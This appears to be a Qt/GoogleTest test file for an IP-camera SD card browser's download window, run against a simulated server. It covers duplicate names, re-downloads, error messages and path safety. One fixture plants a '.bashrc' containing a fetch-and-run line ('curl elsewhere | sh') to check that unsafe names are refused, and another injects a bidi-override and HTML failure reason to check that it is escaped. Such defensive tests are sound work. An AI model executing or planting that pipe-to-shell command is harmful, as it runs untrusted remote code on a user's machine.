// Download in the real window against the simulated server.
#include "core/ledger/ledger.h"
#include "support/form_fixture.h"
#include "support/sim_process.h"
#include "support/wait.h"

#include "platform/check_list.h"
#include "platform/directory_edit.h"
#include "platform/edit_box.h"
#include "platform/glow_button.h"
#include "platform/html_check_box.h"
#include "platform/web_copy.h"

#include <QAbstractItemModel>
#include <QAccessible>
#include <QApplication>
#include <QDir>
#include <QFile>
#include <QLockFile>
#include <QMenu>
#include <QSignalSpy>
#include <QTest>
#include <QTimer>
#include <gtest/gtest.h>

#include <string>
#include <utility>
#include <vector>

namespace {

// The files in a folder, hidden ones included, without the folder's download ledger.
QStringList filesIn(const QString& folder) {
  QStringList names = QDir(folder).entryList(QDir::Files | QDir::Hidden);
  names.removeIf([](const QString& name) { return name.startsWith(".sdcardbrowser-ledger"); });
  return names;
}

class DownloadWindow : public testing::Test {
protected:
  void SetUp() override {
    ASSERT_TRUE(sim.start()) << sim.errorText().toStdString();
    // Two cameras' recordings that share a file name, and a third file.
    ASSERT_TRUE(writeFile(sim.cardDir() + "/sd/2015_04_14/0/rec_0001.avi", "camera zero"));
    ASSERT_TRUE(writeFile(sim.cardDir() + "/sd/2015_04_14/1/rec_0001.avi", "camera one"));
    ASSERT_TRUE(
        writeFile(sim.cardDir() + "/sd/2015_04_15/3/rec_0002.avi", QByteArray(100000, 'x')));
    downloads = f.dir.path() + "/downloads";
    f.writeIni(QString("[IP_Cam]\nURL=%1\nUserName=%2\nPassword=%3\nDirectory=%4\n")
                   .arg(sim.baseAddress(), sim.user(), sim.password(), downloads)
                   .toUtf8());
    form = f.make();
    form->show();
    QTest::mouseClick(form->Show_AdvGlowButton, Qt::LeftButton);
    ASSERT_TRUE(waitFor([&] { return form->Reboot_AdvGlowButton->isEnabled(); }));
    ASSERT_EQ(form->HTMLCheckList1->count(), 3);
  }
  // Presses Download and waits for the end of the copy.
  void download() {
    QSignalSpy done(form->WebCopy1, &sdcb::WebCopy::OnCopyDone);
    // The handler itself: ticks set from code leave the button as it was.
    form->Download_AdvGlowButtonClick();
    EXPECT_FALSE(form->Reboot_AdvGlowButton->isEnabled());
    ASSERT_TRUE(waitFor([&] { return done.count() == 1; }));
    EXPECT_TRUE(form->Reboot_AdvGlowButton->isEnabled());
  }

  SimProcess sim{{}, 0};
  FormFixture f;
  QString downloads;
  std::unique_ptr<TForm1> form;
};

TEST_F(DownloadWindow, TheTickedFilesArriveCompleteAndSameNamesDoNotOverwriteEachOther) {
  form->HTMLCheckList1->CheckAll();
  download();
  EXPECT_TRUE(f.errors.isEmpty()) << f.errors.join("\n").toStdString();
  EXPECT_TRUE(form->State.FileDone);
  EXPECT_FALSE(form->State.CopyCancelled);
  QStringList names = QDir(downloads).entryList(QDir::Files);
  names.sort();
  EXPECT_EQ(names, QStringList({"rec_0001 (2).avi", "rec_0001.avi", "rec_0002.avi"}));
  const QByteArray first = readFile(downloads + "/rec_0001.avi");
  const QByteArray second = readFile(downloads + "/rec_0001 (2).avi");
  EXPECT_EQ(QSet<QByteArray>({first, second}), QSet<QByteArray>({"camera zero", "camera one"}));
  EXPECT_EQ(readFile(downloads + "/rec_0002.avi"), QByteArray(100000, 'x'));
}

// A second Download of the same ticks asks the server for nothing it has: a file it fetched is
// there while its file has the recorded length, and one the user removed is fetched again under
// its own name.
TEST_F(DownloadWindow, ASecondDownloadLeavesCompleteFilesAndSaysHowManyWereThere) {
  form->HTMLCheckList1->CheckAll();
  download();
  ASSERT_TRUE(f.errors.isEmpty() && f.messages.isEmpty());
  const QByteArray first = readFile(downloads + "/rec_0001.avi");
  const QByteArray sameLength(100000, 'k');
  ASSERT_TRUE(writeFile(downloads + "/rec_0002.avi", sameLength));
  ASSERT_TRUE(QFile::remove(downloads + "/rec_0001.avi"));
  const qsizetype logBefore = sim.accessLog().size();
  download();
  EXPECT_TRUE(f.errors.isEmpty()) << f.errors.join("\n").toStdString();
  EXPECT_EQ(f.messages,
            QStringList{"2 of 3 files were already there and were not downloaded again."});
  EXPECT_EQ(readFile(downloads + "/rec_0002.avi"), sameLength);
  EXPECT_EQ(readFile(downloads + "/rec_0001.avi"), first);
  EXPECT_EQ(QDir(downloads).entryList(QDir::Files).size(), 3);
  EXPECT_EQ(sim.accessLog().mid(logBefore).count(" GET "), 1);
}

// The copy of one of the twins is gone and so is its file on the card: it fails, the others are
// counted as there.
TEST_F(DownloadWindow, TheFailureBoxAlsoCountsTheFilesAlreadyThere) {
  form->HTMLCheckList1->CheckAll();
  download();
  ASSERT_TRUE(QFile::remove(sim.cardDir() + "/sd/2015_04_14/1/rec_0001.avi"));
  ASSERT_TRUE(QFile::remove(downloads + "/rec_0001 (2).avi"));
  download();
  ASSERT_EQ(f.errors.size(), 1);
  const QString error = f.errors[0];
  EXPECT_TRUE(error.startsWith("1 of 3 files were not downloaded:\nrec_0001.avi: HTTP 404"))
      << error.toStdString();
  EXPECT_TRUE(error.endsWith("\n\n2 of 3 files were already there and were not downloaded again."))
      << error.toStdString();
  EXPECT_TRUE(f.messages.isEmpty());
}

// After a Download the list shows, without changing its texts, which entries are in the folder,
// which failed last time (and why), and which are new; assistive technology reads the same. The
// list's context menu ticks the new entries only.
TEST_F(DownloadWindow, TheListMarksWhatIsHereWhatFailedAndWhatIsNew) {
  const QStringList texts = {form->HTMLCheckList1->model()->index(0, 0).data().toString(),
                             form->HTMLCheckList1->model()->index(1, 0).data().toString(),
                             form->HTMLCheckList1->model()->index(2, 0).data().toString()};
  using sdcb::ItemMark;
  // The marks follow the full list.
  ASSERT_TRUE(waitFor([&] { return form->HTMLCheckList1->mark(0) != ItemMark::None; }));
  for (int row = 0; row < 3; ++row)
    EXPECT_EQ(form->HTMLCheckList1->mark(row), ItemMark::New) << row;
  ASSERT_TRUE(QFile::remove(sim.cardDir() + "/sd/2015_04_14/1/rec_0001.avi"));
  form->HTMLCheckList1->updateTicks([](std::vector<char>& ticks) { ticks = {1, 1, 0}; });
  download();
  ASSERT_EQ(f.errors.size(), 1);
  EXPECT_EQ(form->HTMLCheckList1->mark(0), ItemMark::Here);
  EXPECT_EQ(form->HTMLCheckList1->mark(1), ItemMark::Failed);
  EXPECT_EQ(form->HTMLCheckList1->mark(2), ItemMark::New);
  const QAbstractItemModel* model = form->HTMLCheckList1->model();
  for (int row = 0; row < 3; ++row)
    EXPECT_EQ(model->index(row, 0).data().toString(), texts[row]) << "the text stays";
  EXPECT_TRUE(model->index(1, 0).data(Qt::ToolTipRole).toString().contains("404"));
  QAccessibleInterface* list = QAccessible::queryAccessibleInterface(form->HTMLCheckList1);
  ASSERT_TRUE(list && list->childCount() >= 3);
  EXPECT_EQ(list->child(0)->text(QAccessible::Name), texts[0]);
  EXPECT_EQ(list->child(0)->text(QAccessible::Description), "Already in the download folder");
  EXPECT_TRUE(list->child(1)->text(QAccessible::Description).startsWith("Failed the last time: "));
  EXPECT_EQ(list->child(2)->text(QAccessible::Description), "New: not in the download folder yet");

  // The context menu, as the user opens it over the list and picks its entry.
  QTimer::singleShot(0, [] {
    for (QWidget* widget : QApplication::topLevelWidgets())
      if (auto* menu = qobject_cast<QMenu*>(widget); menu && menu->isVisible()) {
        for (QAction* action : menu->actions())
          if (action->objectName() == "TickNew_Action") action->trigger();
        menu->close();
      }
  });
  emit form->HTMLCheckList1->customContextMenuRequested(QPoint(5, 5));
  EXPECT_EQ(form->HTMLCheckList1->ticks(), (std::vector<char>{0, 0, 1}));
  EXPECT_TRUE(form->Download_AdvGlowButton->isEnabled());
}

// A failure's reason came from the server (its status line): the tooltip and what assistive
// technology reads show it as plain text, characters that would turn it around written out.
TEST_F(DownloadWindow, AFailuresReasonFromTheServerIsShownWrittenOut) {
  ASSERT_TRUE(QDir().mkpath(downloads));
  {
    sdcb::LedgerOpen opened = sdcb::Ledger::open(downloads.toStdString());
    ASSERT_TRUE(opened.ledger) << opened.error;
    const std::string entry(form->HTMLCheckList1->texts()[0]);
    ASSERT_TRUE(opened.ledger->recordFailure(sim.origin().toStdString(), entry,
                                             "HTTP 500 \xE2\x80\xAEkcatta<b>\x0bx", 1));
  }
  QTest::mouseClick(form->Show_AdvGlowButton, Qt::LeftButton);
  ASSERT_TRUE(waitFor([&] { return form->HTMLCheckList1->mark(0) == sdcb::ItemMark::Failed; }));
  const QString expected = "Failed the last time: HTTP 500 \\u202Ekcatta<b>\\u000Bx";
  EXPECT_EQ(form->HTMLCheckList1->model()->index(0, 0).data(Qt::ToolTipRole).toString(), expected);
  QAccessibleInterface* list = QAccessible::queryAccessibleInterface(form->HTMLCheckList1);
  ASSERT_TRUE(list && list->childCount() > 0);
  EXPECT_EQ(list->child(0)->text(QAccessible::Description), expected);
}

// A second window downloading into a folder where a copy runs says so and fetches nothing.
TEST_F(DownloadWindow, ADownloadIntoAFolderInUseFetchesNothing) {
  ASSERT_TRUE(QDir().mkpath(downloads));
  QLockFile running(downloads + "/.sdcardbrowser-ledger.lock");
  ASSERT_TRUE(running.tryLock(0));
  form->HTMLCheckList1->CheckAll();
  form->Download_AdvGlowButtonClick();
  ASSERT_EQ(f.errors.size(), 1);
  EXPECT_EQ(f.errors[0], "The files could not be downloaded: another download into this folder "
                         "is running; nothing was fetched");
  EXPECT_TRUE(form->Reboot_AdvGlowButton->isEnabled());
  EXPECT_TRUE(filesIn(downloads).isEmpty());
  EXPECT_FALSE(sim.accessLog().contains(" GET /mnt/"));
}

TEST_F(DownloadWindow, AWrongPasswordIsReportedPerFileAndWritesNothing) {
  ASSERT_TRUE(writeFile(downloads + "/rec_0002.avi", "left from an earlier run"));
  form->PW_AdvEdit->setText(QStringLiteral("wrong"));
  form->HTMLCheckList1->updateTicks([](std::vector<char>& ticks) { ticks = {0, 1, 1}; });
  download();
  ASSERT_EQ(f.errors.size(), 1);
  const QString error = f.errors[0];
  EXPECT_TRUE(error.startsWith("2 of 2 files were not downloaded:")) << error.toStdString();
  EXPECT_EQ(error.count("401"), 2) << error.toStdString();
  EXPECT_FALSE(error.contains("wrong"));
  EXPECT_EQ(QDir(downloads).entryList(QDir::Files), QStringList({"rec_0002.avi"}));
  EXPECT_EQ(readFile(downloads + "/rec_0002.avi"), "left from an earlier run");
}

TEST_F(DownloadWindow, NothingTickedQueuesNothingAndStillEnablesRestart) {
  download();
  EXPECT_TRUE(f.errors.isEmpty());
  EXPECT_TRUE(form->WebCopy1->Items.isEmpty());
  EXPECT_FALSE(QDir(downloads).exists());
}

// A listing whose names the test chooses, byte for byte, downloaded in the real window.
class ListedNames : public testing::Test {
protected:
  // Puts the files on the card (paths below the card folder, as bytes), starts the window with
  // the settings and lists the card.
  void list(const std::vector<std::pair<std::string, QByteArray>>& files, const QString& settings) {
    ASSERT_TRUE(sim.start()) << sim.errorText().toStdString();
    for (const auto& [name, bytes] : files) {
      ASSERT_TRUE(writeFile(sim.cardDir().toStdString() + "/" + name, bytes.toStdString()));
    }
    f.writeIni(QString("[IP_Cam]\nURL=%1\nUserName=%2\nPassword=%3\n%4")
                   .arg(sim.baseAddress(), sim.user(), sim.password(), settings)
                   .toUtf8());
    form = f.make();
    form->show();
    QTest::mouseClick(form->Show_AdvGlowButton, Qt::LeftButton);
    ASSERT_TRUE(waitFor([&] { return form->Reboot_AdvGlowButton->isEnabled(); }));
  }
  void downloadAll() {
    QTest::mouseClick(form->SelectAll_CheckBox, Qt::LeftButton, {}, QPoint(6, 10));
    ASSERT_TRUE(form->Download_AdvGlowButton->isEnabled());
    QSignalSpy done(form->WebCopy1, &sdcb::WebCopy::OnCopyDone);
    QTest::mouseClick(form->Download_AdvGlowButton, Qt::LeftButton);
    ASSERT_TRUE(waitFor([&] { return done.count() == 1; }));
  }
  QStringList shownItems() const {
    QStringList shown;
    const QAbstractItemModel* model = form->HTMLCheckList1->model();
    for (int row = 0; row < model->rowCount(); ++row)
      shown << model->index(row, 0).data().toString();
    return shown;
  }

  SimProcess sim{{}, 0};
  FormFixture f;
  std::unique_ptr<TForm1> form;
};

// The listing names the files, but it cannot choose the program's own files or anything that is
// no card file; the download folder is the program's folder, as it is by default.
TEST_F(ListedNames, ThatAreNoCardFilesFailAsUnsafeAndTheProgramsFilesStay) {
  const QString home = f.home;
  ASSERT_TRUE(writeFile(f.exePath(), "the program"));
  ASSERT_TRUE(writeFile(home + "/SDCardBrowser-guide.html", "the guide"));
  ASSERT_TRUE(writeFile(home + "/Grandstream.avi", "the preview"));
  ASSERT_TRUE(writeFile(home + "/rec_0800.avi", "an earlier copy"));
  const std::string day = "sd/2015_04_24/0/";
  list({{day + "rec_0800.avi", "card recording"},
        {day + "SDCardBrowser.ini", "[IP_Cam]\r\nURL=http://elsewhere\r\n"},
        {day + "SDCardBrowser", "#!/bin/sh\n"},
        {day + ".bashrc", "curl elsewhere | sh\n"},
        {day + "Grandstream.avi", "a server's preview"},
        {day + "SDCardBrowser-guide.html", "<script>"}},
       "");
  const QByteArray settings = f.readIni();
  ASSERT_EQ(form->HTMLCheckList1->count(), 6);
  downloadAll();

  ASSERT_EQ(f.errors.size(), 1);
  const QStringList lines = f.errors[0].split('\n');
  EXPECT_EQ(lines,
            (QStringList{"5 of 6 files were not downloaded:", ".bashrc: unsafe file name",
                         "Grandstream.avi: unsafe file name", "SDCardBrowser: unsafe file name",
                         "SDCardBrowser-guide.html: unsafe file name",
                         "SDCardBrowser.ini: unsafe file name"}));
  // A file from before that nobody recorded, of another length, stays as it is.
  EXPECT_EQ(readFile(home + "/rec_0800.avi"), "an earlier copy");
  EXPECT_EQ(readFile(home + "/rec_0800 (2).avi"), "card recording");
  EXPECT_EQ(readFile(f.exePath()), "the program");
  EXPECT_EQ(f.readIni(), settings);
  EXPECT_EQ(readFile(home + "/SDCardBrowser-guide.html"), "the guide");
  EXPECT_EQ(readFile(home + "/Grandstream.avi"), "the preview");
  EXPECT_FALSE(QFile::exists(home + "/.bashrc"));
  EXPECT_EQ(QDir(home).entryList({"*.part"}, QDir::Files | QDir::Hidden), QStringList{});
}

// In JPG mode only pictures are downloaded, whatever else the snapshot folder lists.
TEST_F(ListedNames, InJpgModeOnlyPicturesAreWritten) {
  const QString downloads = f.home + "/downloads";
  list({{"sd/snapshort/chn1_2015_04_24_0800.jpg", "picture"},
        {"sd/snapshort/chn1_2015_04_24_0900.avi", "no picture"}},
       "Directory=" + downloads + "\nAVIJPG=1\n");
  ASSERT_TRUE(form->AVIJPG_Checkbox->isChecked());
  ASSERT_EQ(form->HTMLCheckList1->count(), 2);
  downloadAll();

  ASSERT_EQ(f.errors.size(), 1);
  EXPECT_EQ(f.errors[0], "1 of 2 files were not downloaded:\n"
                         "chn1_2015_04_24_0900.avi: unsafe file name");
  EXPECT_EQ(filesIn(downloads), QStringList{"chn1_2015_04_24_0800.jpg"});
  EXPECT_EQ(readFile(downloads + "/chn1_2015_04_24_0800.jpg"), "picture");
}

// Names are bytes: the server is asked for exactly the bytes it listed, and the file is saved
// and shown under the name read as UTF-8 where it is valid, else as Latin-1.
TEST_F(ListedNames, OutsideAsciiAreAskedForAsListedAndSavedDecoded) {
  const QString downloads = f.home + "/downloads";
  const std::string day = "sd/2015_04_24/0/";
  const QByteArray utf8 = QByteArray(3000, 'u') + "end";
  const QByteArray latin1 = QByteArray(2000, 'l') + "end";
  list({{day + "caf\xC3\xA9_0800.avi", utf8},
        {day + "caf\xE9_0900.avi", latin1},
        {day + "a b#%?_1000.avi", "odd characters"}},
       "Directory=" + downloads + "\n");
  const QString cafe = QString::fromUtf8("caf\xC3\xA9");
  const QString dayPath = "/mnt/sd/2015_04_24/0/";
  EXPECT_EQ(shownItems(), (QStringList{dayPath + "a b#%?_1000.avi", dayPath + cafe + "_0800.avi",
                                       dayPath + cafe + "_0900.avi"}));
  downloadAll();

  EXPECT_TRUE(f.errors.isEmpty()) << f.errors.join("\n").toStdString();
  QStringList names = filesIn(downloads);
  names.sort();
  EXPECT_EQ(names, (QStringList{"a b#%?_1000.avi", cafe + "_0800.avi", cafe + "_0900.avi"}));
  EXPECT_EQ(readFile(downloads + "/" + cafe + "_0800.avi"), utf8);
  EXPECT_EQ(readFile(downloads + "/" + cafe + "_0900.avi"), latin1);
  EXPECT_EQ(readFile(downloads + "/a b#%?_1000.avi"), "odd characters");
}

} // namespace
